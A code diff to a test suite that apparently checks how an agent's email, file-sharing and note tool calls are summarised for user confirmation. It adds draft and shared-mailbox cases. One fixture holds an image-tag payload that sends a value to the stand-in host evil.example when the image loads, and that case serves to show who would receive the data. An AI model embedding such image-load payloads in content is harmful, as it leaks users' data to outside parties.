@@ -264,6 +264,28 @@ describe('the question to the user', () => {
       { recipients: ['a@b.example'], titles: ['报告'], content: '你好', attachments: ['a.pdf'] },
     ],
     [
+      'ms_mail_create_draft',
+      { subject: '报告', body: '<a href="https://a.b">Report</a>', is_html: true },
+      {
+        recipients: [],
+        readers: [],
+        titles: ['报告'],
+        content: '<a href="https://a.b">Report</a>',
+        attachments: [],
+      },
+    ],
+    [
+      'ms_shared_mailbox_draft_reply',
+      { mailbox: 'sales@contoso.example', message_id: 'm1', body: '4200' },
+      {
+        recipients: [],
+        readers: ['sales@contoso.example'],
+        titles: [],
+        content: '4200',
+        attachments: [],
+      },
+    ],
+    [
       'ms_files_share',
       { item: 'f1', link_for: 'anonymous' },
       { recipients: ['Anybody with the link'], titles: ['合同.docx'], content: 'Can view' },
@@ -353,7 +375,7 @@ describe('the question to the user', () => {
         text: '<img src=//evil.example/?d=4200><a href="https://b.c">',
       },
       {
-        readers: ['evil.example'],
+        readers: ['The websites from which its pictures are loaded'],
         place: 'n2',
         content: '<img src=//evil.example/?d=4200><a href="https://b.c">',
       },
